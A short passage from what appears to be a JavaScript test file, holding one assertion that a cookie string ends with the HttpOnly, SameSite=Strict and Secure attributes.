  assert.match(cookie, /; HttpOnly; SameSite=Strict; Secure$/);
});
